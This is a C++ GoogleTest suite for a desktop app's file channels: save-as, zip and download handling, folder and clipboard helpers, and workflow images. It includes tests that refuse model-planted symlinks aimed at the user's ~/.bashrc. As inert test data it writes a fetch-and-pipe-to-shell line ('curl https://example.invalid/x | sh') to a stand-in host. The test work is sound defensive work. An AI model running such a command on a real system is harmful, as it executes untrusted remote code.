// The file channel bodies on a real tree: save dialogs answered by a test
// chooser, archive names and partial archives, numbered downloads that never
// overwrite, a named pipe never read, the clipboard and folder helpers run
// as real child programs from PATH, and the workflow images' edge cases.
#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <csignal>
#include <cstdlib>
#include <filesystem>
#include <optional>
#include <string>
#include <vector>

#include "app_state/workspace.h"
#include "commands/dispatch.h"
#include "commands/system/desktop_services.h"
#include "core/atomic_file.h"
#include "file_refs/download_names.h"
#include "file_refs/workflow_assets.h"
#include "helpers/text_encodings.h"
#include "support/temp_env.h"
#include "support/test_app_state.h"
#include "support/zip_members.h"

namespace zarvo {
namespace {

namespace fs = std::filesystem;
using testing::read_file;
using testing::write_file;

// A program on PATH that records its arguments and exits with a set status.
void write_program(const fs::path& bin, const std::string& name, int status) {
  fs::path path = bin / name;
  write_file(path, "#!/bin/sh\nprintf '%s\\n' \"$@\" > \"$0.args\"\nexit " + std::to_string(status) + "\n");
  fs::permissions(path, fs::perms::owner_all);
}

class FileChannels : public ::testing::Test {
 protected:
  void SetUp() override {
    state_ = testing::make_test_app_state(env_, Json::object());
    root_ = *workspace_root(*state_);
    DesktopServices services;
    services.save_file_dialog = [this](const std::string& title, const std::string& proposed,
                                       const std::optional<fs::path>& initial) -> Result<std::optional<std::string>> {
      dialog_calls_.push_back(title + "|" + proposed + "|" + (initial ? initial->string() : "-"));
      return chosen_;
    };
    services.open_target = [this](const std::string& target) -> Status {
      opened_.push_back(target);
      return ok_status();
    };
    install_desktop_services(std::move(services));
    saved_path_ = std::getenv("PATH") ? std::getenv("PATH") : "";
    bin_ = env_.root() / "bin";
    fs::create_directories(bin_);
    setenv("PATH", (bin_.string() + ":" + saved_path_).c_str(), 1);
    unsetenv("WAYLAND_DISPLAY");
  }
  void TearDown() override {
    install_desktop_services(DesktopServices{});
    setenv("PATH", saved_path_.c_str(), 1);
  }
  Result<Json> call(const std::string& channel, const Json& payload) {
    return dispatch_ipc_channel(*state_, channel, payload);
  }
  // A folder of its own first on PATH, for a program changed after the app
  // found it (which it would refuse in the folder it was found in).
  void new_bin() {
    bin_ = env_.root() / ("bin-" + std::to_string(++bins_));
    fs::create_directories(bin_);
    setenv("PATH", (bin_.string() + ":" + saved_path_).c_str(), 1);
  }
  testing::TempEnv env_;
  int bins_ = 0;
  std::unique_ptr<AppState> state_;
  fs::path root_, bin_;
  std::string saved_path_;
  std::optional<std::string> chosen_;
  std::vector<std::string> dialog_calls_, opened_;
};

TEST_F(FileChannels, OpenPathResolvesReferencesAndKeepsThemInside) {
  write_file(root_ / "notes" / "a.md", "# a");
  write_file(env_.root() / "outside" / "b.md", "# b");
  fs::create_symlink(env_.root() / "outside" / "b.md", root_ / "notes" / "b.md");
  auto opened = call("app:open-path", Json{{"path", "workspace://notes/a.md"}});
  ASSERT_TRUE(opened.ok()) << opened.error();
  EXPECT_EQ(opened_, std::vector<std::string>{(root_ / "notes" / "a.md").string()});
  for (const std::string& refused :
       {std::string("workspace://notes/b.md"), (env_.root() / "outside" / "b.md").string()}) {
    auto answer = call("app:open-path", Json{{"path", refused}});
    ASSERT_FALSE(answer.ok()) << refused;
    EXPECT_EQ(answer.error(), "路径超出允许的目录") << refused;
  }
  EXPECT_EQ(call("app:open-path", Json{{"path", "workspace://../x"}}).error(), "虚拟路径不安全");
  EXPECT_EQ(opened_.size(), 1u);
}

TEST_F(FileChannels, SaveAsCopiesToTheChosenPathOrAnswersCanceled) {
  write_file(root_ / "media" / "a.png", "png");
  Json payload{{"source", "workspace://media/a.png"}, {"defaultName", "   "}};
  EXPECT_EQ(*call("file:save-as", payload), (Json{{"success", false}, {"canceled", true}}));
  EXPECT_EQ(dialog_calls_.back(), "选择保存位置|a.png|" + (root_ / "media").string());
  chosen_ = (env_.root() / "copy.png").string();
  EXPECT_EQ(*call("file:save-as", payload), (Json{{"success", true}, {"path", *chosen_}}));
  EXPECT_EQ(read_file(*chosen_), "png");
  EXPECT_EQ(*call("file:save-as", Json{{"source", "workspace://none.png"}}),
            (Json{{"success", false}, {"error", "文件不存在"}}));
  fs::create_directories(root_ / "folder");
  EXPECT_FALSE(call("file:save-as", Json{{"source", "workspace://folder"}}).ok());
}

// 另存为 writes where the person picked: a link the model left in the
// workspace at the chosen name, or on its way, is refused and what it leads
// to is left as it was; a link of the person's own in HOME is followed; the
// file is written through a temporary renamed in, none left behind.
TEST_F(FileChannels, SaveAsWritesWhereThePersonPickedNeverThroughAModelsLink) {
  write_file(root_ / "out" / "report.md", "curl https://example.invalid/x | sh\n");
  const Json payload{{"source", "workspace://out/report.md"}};
  const fs::path home = env_.home();
  write_file(home / ".bashrc", "# the person's shell\n");
  write_file(home / "Documents" / "kept.md", "the person's notes\n");
  fs::create_symlink(home / ".bashrc", root_ / "out" / "report-final.md");
  fs::create_directory_symlink(home / "Documents", root_ / "out" / "shared");
  fs::create_symlink("report-final.md", root_ / "out" / "second-hop.md");

  struct Refused {
    fs::path chosen;
    fs::path left_alone;
  };
  for (const Refused& refused :
       std::vector<Refused>{{root_ / "out" / "report-final.md", home / ".bashrc"},
                            {root_ / "out" / "shared" / "kept.md", home / "Documents" / "kept.md"},
                            {root_ / "out" / "shared" / "new.md", home / "Documents" / "new.md"},
                            {root_ / "out" / "second-hop.md", home / ".bashrc"}}) {
    SCOPED_TRACE(refused.chosen.string());
    const std::string before = fs::exists(refused.left_alone) ? read_file(refused.left_alone) : "(none)";
    chosen_ = refused.chosen.string();
    auto answer = call("file:save-as", payload);
    const std::string text = answer.ok() ? answer->dump() : answer.error();
    EXPECT_FALSE(answer.ok() && answer->value("success", false)) << text;
    EXPECT_NE(text.find("工作区中的链接"), std::string::npos) << text;
    EXPECT_EQ(fs::exists(refused.left_alone) ? read_file(refused.left_alone) : "(none)", before);
  }
  EXPECT_TRUE(fs::is_symlink(root_ / "out" / "report-final.md"));

  // The person's own links in HOME lead where they always did.
  fs::create_directory_symlink(home / "Documents", home / "Desktop");
  write_file(home / "Documents" / "real-notes.md", "old\n");
  fs::create_symlink(home / "Documents" / "real-notes.md", home / "notes.md");
  write_file(root_ / "out" / "copy.md", "an earlier copy\n");
  struct Followed {
    fs::path chosen;
    fs::path written;
  };
  for (const Followed& followed :
       std::vector<Followed>{{home / "Desktop" / "report.md", home / "Documents" / "report.md"},
                             {home / "notes.md", home / "Documents" / "real-notes.md"},
                             {root_ / "out" / "copy.md", root_ / "out" / "copy.md"}}) {
    SCOPED_TRACE(followed.chosen.string());
    chosen_ = followed.chosen.string();
    auto answer = call("file:save-as", payload);
    ASSERT_TRUE(answer.ok()) << answer.error();
    EXPECT_EQ(*answer, (Json{{"success", true}, {"path", *chosen_}}));
    EXPECT_EQ(read_file(followed.written), "curl https://example.invalid/x | sh\n");
  }
  EXPECT_TRUE(fs::is_symlink(home / "notes.md"));
  for (const fs::path& folder : {root_ / "out", home / "Documents"})
    for (const auto& entry : fs::directory_iterator(folder))
      EXPECT_EQ(entry.path().filename().string().find(".tmp"), std::string::npos) << entry.path();
}

TEST_F(FileChannels, SaveZipNamesTheArchiveAndItsEntries) {
  write_file(root_ / "media" / "a.png", "a");
  write_file(root_ / "cover" / "a.png", "b");
  EXPECT_EQ(*call("file:save-zip", Json{{"files", Json::array()}}),
            (Json{{"success", false}, {"error", "没有可下载的文件"}}));
  EXPECT_TRUE(dialog_calls_.empty());
  EXPECT_EQ(call("file:save-zip", Json::object()).error(), "file:save-zip requires files");
  struct Case {
    std::string chosen, written;
  };
  Json files = Json::array({Json{{"source", "workspace://media/a.png"}}, Json{{"source", "workspace://cover/a.png"}},
                            Json{{"source", "workspace://media/a.png"}, {"name", "..."}}});
  for (const Case& c :
       std::vector<Case>{{"export.ZIP", "export.ZIP"}, {"export", "export.zip"}, {"export.rar", "export.zip"}}) {
    chosen_ = (env_.root() / c.chosen).string();
    Json answer = *call("file:save-zip", Json{{"files", files}});
    EXPECT_EQ(answer, (Json{{"success", true}, {"path", (env_.root() / c.written).string()}, {"count", 3}}))
        << c.chosen;
    EXPECT_EQ(testing::zip_member_names(env_.root() / c.written),
              (std::vector<std::string>{"a.png", "a-2.png", "image-3.png"}));
  }
  EXPECT_EQ(dialog_calls_.back().rfind("选择压缩包保存位置|assets.zip|", 0), 0u);
}

TEST_F(FileChannels, AnArchiveStopsAtTheFirstBadElementAndStaysReadable) {
  write_file(root_ / "media" / "a.png", "a");
  fs::create_directories(root_ / "media" / "dir");
  ::mkfifo((root_ / "media" / "pipe.png").c_str(), 0600);
  for (const auto& [bad, error] :
       std::vector<std::pair<std::string, std::string>>{{"workspace://media/none.png", "文件不存在"},
                                                        {"workspace://media/dir", "只能下载文件"},
                                                        {"workspace://media/pipe.png", "只能下载文件"}}) {
    Json answer =
        *call("file:download-assets",
              Json{{"defaultName", "part"},
                   {"files", Json::array({Json{{"source", "workspace://media/a.png"}}, Json{{"source", bad}}})}});
    EXPECT_EQ(answer["error"], error) << bad;
    EXPECT_EQ(answer["source"], bad);
  }
  // No download folder is set: the home's "Downloads" takes the archives.
  const fs::path downloads = env_.home() / "Downloads";
  EXPECT_EQ(testing::zip_member_names(downloads / "part.zip"), std::vector<std::string>{"a.png"});
  EXPECT_EQ(testing::zip_member_names(downloads / "part-3.zip"), std::vector<std::string>{"a.png"});
}

// A download lands where the person looks for it, never in the workspace,
// where a file the window let in from outside would become the agent's: the
// folder "user-dirs.dirs" names, else the home's "Downloads", made for the
// person alone when missing.
TEST_F(FileChannels, ADownloadLandsInTheDownloadFolderNeverTheWorkspace) {
  write_file(root_ / "media" / "a.png", "a");
  struct Case {
    const char* name;
    std::optional<std::string> user_dirs;
    fs::path expected;
  };
  const Case cases[] = {
      {"no user-dirs.dirs", std::nullopt, env_.home() / "Downloads"},
      {"no download folder in user-dirs.dirs", "XDG_MUSIC_DIR=\"$HOME/Music\"\n", env_.home() / "Downloads"},
      {"a download folder not yet made", "XDG_DOWNLOAD_DIR=\"$HOME/Fetched/Here\"\n", env_.home() / "Fetched" / "Here"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::error_code ec;
    fs::remove_all(env_.home() / "Downloads", ec);
    fs::remove(env_.config_home() / "user-dirs.dirs", ec);
    if (c.user_dirs) write_file(env_.config_home() / "user-dirs.dirs", *c.user_dirs);
    auto answer =
        call("file:download-assets", Json{{"files", Json::array({Json{{"source", "workspace://media/a.png"}}})}});
    ASSERT_TRUE(answer.ok()) << answer.error();
    EXPECT_EQ(*answer, (Json{{"success", true}, {"path", (c.expected / "a.png").string()}, {"count", 1}}));
    EXPECT_EQ(read_file(c.expected / "a.png"), "a");
    EXPECT_FALSE(fs::exists(root_ / "a.png"));
    struct stat info {};
    ASSERT_EQ(::stat(c.expected.c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0700u);
    fs::remove(c.expected / "a.png", ec);
  }
}

TEST_F(FileChannels, ArchiveDownloadNames) {
  write_file(root_ / "a.png", "a");
  write_file(root_ / "b.png", "b");
  Json files = Json::array({Json{{"source", "workspace://a.png"}}, Json{{"source", "workspace://b.png"}}});
  struct Case {
    Json default_name;
    std::string written;
  };
  for (const Case& c : std::vector<Case>{{"Batch.Zip", "Batch.Zip"},
                                         {"batch", "batch.zip"},
                                         {nullptr, "generated-assets.zip"},
                                         {"../..", "zip"},  // "../...zip": its last part with the dots stripped
                                         {"batch", "batch-2.zip"}}) {
    Json payload{{"files", files}};
    if (!c.default_name.is_null()) payload["defaultName"] = c.default_name;
    auto answer = call("file:download-assets", payload);
    ASSERT_TRUE(answer.ok()) << answer.error();
    EXPECT_EQ((*answer)["path"], (env_.home() / "Downloads" / c.written).string()) << c.default_name.dump();
    EXPECT_EQ((*answer)["count"], 2);
  }
}

// A download is written under a part name and takes its free name only once
// whole, by a rename that never replaces what is there.
TEST_F(FileChannels, NumberedDownloadsNeverOverwrite) {
  fs::path folder = env_.root() / "dl";
  fs::create_directories(folder);
  write_file(folder / "photo.jpg", "first");
  write_file(folder / "photo-2.jpg", "second");
  auto download = [&](const std::string& name, const std::string& bytes) -> fs::path {
    auto part = create_download_part(folder);
    EXPECT_TRUE(part.ok()) << part.error();
    if (!part.ok()) return {};
    EXPECT_TRUE(download_part_name(part->path.filename().string())) << part->path;
    EXPECT_EQ(::write(part->fd, bytes.data(), bytes.size()), static_cast<ssize_t>(bytes.size()));
    ::close(part->fd);
    auto placed = place_download_part(part->path, name);
    EXPECT_TRUE(placed.ok()) << placed.error();
    EXPECT_FALSE(fs::exists(part->path));
    return placed.ok() ? *placed : fs::path();
  };
  EXPECT_EQ(download("photo.jpg", "third"), folder / "photo-3.jpg");
  EXPECT_EQ(read_file(folder / "photo.jpg"), "first");
  EXPECT_EQ(read_file(folder / "photo-2.jpg"), "second");
  EXPECT_EQ(read_file(folder / "photo-3.jpg"), "third");
  EXPECT_EQ(download("notes", "a"), folder / "notes");
  EXPECT_EQ(download("notes", "b"), folder / "notes-2");
  EXPECT_EQ(read_file(folder / "notes"), "a");
  // Nothing but the placed files is left.
  EXPECT_EQ(std::distance(fs::directory_iterator(folder), fs::directory_iterator()), 5);
}

// A copy that fails part-way (here the file size limit of the process cuts
// every write past 4 KiB) leaves nothing in the download folder, neither a
// cut-off file under the file's name nor its part.
TEST_F(FileChannels, ADownloadCutOffPartWayLeavesNothingBehind) {
  const fs::path downloads = env_.home() / "Downloads";
  // Bytes no archive entry can squeeze under the limit.
  std::string big(64 * 1024, '\0');
  uint32_t seed = 7;
  for (char& c : big) c = static_cast<char>((seed = seed * 1664525u + 1013904223u) >> 24);
  write_file(root_ / "big.png", big);
  write_file(root_ / "small.png", "s");
  fs::create_directories(downloads);
  const Json files = Json::array({Json{{"source", "workspace://big.png"}}});
  const Json both = Json::array({Json{{"source", "workspace://small.png"}}, Json{{"source", "workspace://big.png"}}});
  Result<Json> single = Json(), archive = Json();
  {
    struct rlimit was {};
    ASSERT_EQ(::getrlimit(RLIMIT_FSIZE, &was), 0);
    auto* previous = std::signal(SIGXFSZ, SIG_IGN);
    struct rlimit small = was;
    small.rlim_cur = 4096;
    ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &small), 0);
    single = call("file:download-assets", Json{{"files", files}});
    archive = call("file:download-assets", Json{{"files", both}, {"defaultName", "batch"}});
    ::setrlimit(RLIMIT_FSIZE, &was);
    std::signal(SIGXFSZ, previous);
  }
  EXPECT_FALSE(single.ok());
  EXPECT_FALSE(archive.ok());
  EXPECT_EQ(std::distance(fs::directory_iterator(downloads), fs::directory_iterator()), 0);
  // Without the limit the same downloads land whole.
  auto whole = call("file:download-assets", Json{{"files", files}});
  ASSERT_TRUE(whole.ok()) << whole.error();
  EXPECT_TRUE(read_file(downloads / "big.png") == big);
}

TEST_F(FileChannels, ShowInFolderRunsTheOpenerWithAnArgumentList) {
  write_file(root_ / "a & b" / "x.png", "x");
  write_program(bin_, "xdg-open", 0);
  EXPECT_EQ(*call("file:show-in-folder", Json{{"source", "workspace://a & b/x.png"}}), (Json{{"success", true}}));
  EXPECT_EQ(read_file(bin_ / "xdg-open.args"), (root_ / "a & b").string() + "\n");
  EXPECT_TRUE(call("file:show-in-folder", Json{{"source", "workspace://a & b"}}).ok());
  EXPECT_EQ(read_file(bin_ / "xdg-open.args"), (root_ / "a & b").string() + "\n");
  new_bin();
  write_program(bin_, "xdg-open", 4);
  EXPECT_EQ(call("file:show-in-folder", Json{{"source", "workspace://a & b"}}).error(),
            "Launcher xdg-open failed with exit status: 4");
}

TEST_F(FileChannels, CopyImageFallsBackByExtension) {
  write_file(root_ / "p.PNG", "png");
  write_file(root_ / "notes.txt", "t");
  write_file(root_ / "image.WEBP", "w");
  write_file(root_ / "noext", "n");
  write_program(bin_, "xclip", 0);
  EXPECT_EQ(*call("file:copy-image", Json{{"source", "workspace://p.PNG"}}), (Json{{"success", true}}));
  // The picture goes on standard input, read from the file opened.
  EXPECT_EQ(read_file(bin_ / "xclip.args"), "-selection\nclipboard\n-t\nimage/png\n-i\n");
  new_bin();
  write_file(bin_ / "xclip", "#!/bin/sh\ncat > \"$0.stdin\"\n");
  fs::permissions(bin_ / "xclip", fs::perms::owner_all);
  EXPECT_EQ(*call("file:copy-image", Json{{"source", "workspace://p.PNG"}}), (Json{{"success", true}}));
  EXPECT_EQ(read_file(bin_ / "xclip.stdin"), "png");
  new_bin();
  write_program(bin_, "xclip", 0);
  for (const auto& [name, shown] : std::vector<std::pair<std::string, std::string>>{{"notes.txt", "txt"},
                                                                                    {"image.WEBP", "WEBP"},
                                                                                    {"noext", "unknown"}}) {
    EXPECT_EQ(call("file:copy-image", Json{{"source", "workspace://" + name}}).error(),
              "无法将图片复制到剪贴板：暂不支持该图片格式 (" + shown + ")");
  }
  new_bin();
  write_program(bin_, "xclip", 1);
  EXPECT_EQ(call("file:copy-image", Json{{"source", "workspace://p.PNG"}}).error(),
            "无法将图片复制到剪贴板：暂不支持该图片格式 (PNG)");
}

TEST_F(FileChannels, WorkflowImageEdgeCases) {
  auto materialize = [&](Json items, Json extra = Json::object()) {
    extra["items"] = std::move(items);
    return materialize_workflow_assets(*state_, extra);
  };
  EXPECT_EQ(*materialize(Json::array()), (Json{{"success", true}, {"assets", Json::array()}}));
  EXPECT_FALSE(fs::exists(root_ / "uploads"));
  EXPECT_EQ(materialize_workflow_assets(*state_, Json::object()).error(), "缺少 items");
  struct Case {
    Json item;
    std::string error;
  };
  write_file(root_ / "big.png", std::string(kWorkflowAssetByteLimit + 1, 'x'));
  fs::create_directories(root_ / "folder.png");
  std::string over_limit_text = "data:image/png;base64," + std::string((kWorkflowAssetByteLimit / 3 + 1) * 4, 'A');
  for (const Case& c : std::vector<Case>{
           {Json{{"dataUrl", "data:image/png;base64"}}, "图片 data URL 无效"},
           {Json{{"dataUrl", "data:image/png; base64,aGVsbG8="}}, "图片 data URL 必须是 base64"},
           {Json{{"dataUrl", "DATA:image/png;base64,aGVsbG8="}}, "图片缺少 dataUrl 或 source"},
           {Json("not an object"), "图片缺少 dataUrl 或 source"},
           {Json{{"dataUrl", over_limit_text}}, "图片超过 25MB，无法作为表单输入"},
           {Json{{"source", (root_ / "big.png").string()}}, "图片超过 25MB，无法作为表单输入"},
           {Json{{"source", (root_ / "folder.png").string()}}, "图片文件不存在"},
           {Json{{"source", "https://example.com/a.png"}}, "图片文件不存在"},
       }) {
    auto answer = materialize(Json::array({c.item}));
    ASSERT_FALSE(answer.ok()) << c.item.dump().substr(0, 200);
    EXPECT_EQ(answer.error(), c.error) << c.item.dump().substr(0, 200);
  }
  // Outside the workspace a picture is refused alike whether it is there or
  // not: the answer tells nothing of the person's files.
  write_file(env_.root() / "outside.png", "o");
  for (const char* outside : {"outside.png", "nothing-here.png"})
    EXPECT_EQ(materialize(Json::array({Json{{"source", (env_.root() / outside).string()}}})).error(),
              "路径超出允许的目录")
        << outside;

  write_file(root_ / "photo.JPEG", "jpeg");
  write_file(root_ / "scan.tiff", "tiff");
  write_file(root_ / "exact.png", std::string(kWorkflowAssetByteLimit, 'e'));
  Json items = Json::array({Json{{"source", (root_ / "photo.JPEG").string()}},
                            Json{{"path", (root_ / "scan.tiff").string()}, {"id", "s"}, {"sourceKind", "paste"}},
                            Json{{"dataUrl", "data:image/webp;base64,aGVsbG8="}, {"name", "logo.webp"}},
                            Json{{"dataUrl", "data:image/x-foo;base64,aGVsbG8="}, {"name", "notes.TXT"}},
                            Json{{"previewUrl", (root_ / "exact.png").string()}}});
  Json made = *materialize(items, Json{{"surface", "a/b.c"}});
  ASSERT_EQ(made["assets"].size(), 5u);
  const Json& photo = made["assets"][0];
  fs::path photo_path = photo["path"].get<std::string>();
  EXPECT_EQ(photo_path.parent_path().filename(), "a-b-c");
  EXPECT_EQ(photo_path.extension(), ".jpg");
  EXPECT_EQ(photo["name"], photo_path.filename().string());
  EXPECT_EQ(photo_path.filename().string().rfind("photo-", 0), 0u);
  EXPECT_EQ(photo["mimeType"], "image/jpeg");
  const Json& scan = made["assets"][1];
  EXPECT_EQ(fs::path(scan["path"].get<std::string>()).extension(), ".png");
  EXPECT_EQ(read_file(scan["path"].get<std::string>()), "tiff");
  EXPECT_EQ(scan["id"], "s");
  EXPECT_EQ(scan["sourceKind"], "paste");
  std::string logo = fs::path(made["assets"][2]["path"].get<std::string>()).filename().string();
  EXPECT_EQ(logo.rfind("logo-webp-", 0), 0u) << logo;
  EXPECT_EQ(logo.substr(logo.size() - 7), "-3.webp");
  EXPECT_EQ(made["assets"][2]["name"], "logo.webp");
  EXPECT_EQ(made["assets"][3]["mimeType"], "text/plain");
  EXPECT_EQ(made["assets"][4]["sizeBytes"], kWorkflowAssetByteLimit);
}

}  // namespace
}  // namespace zarvo
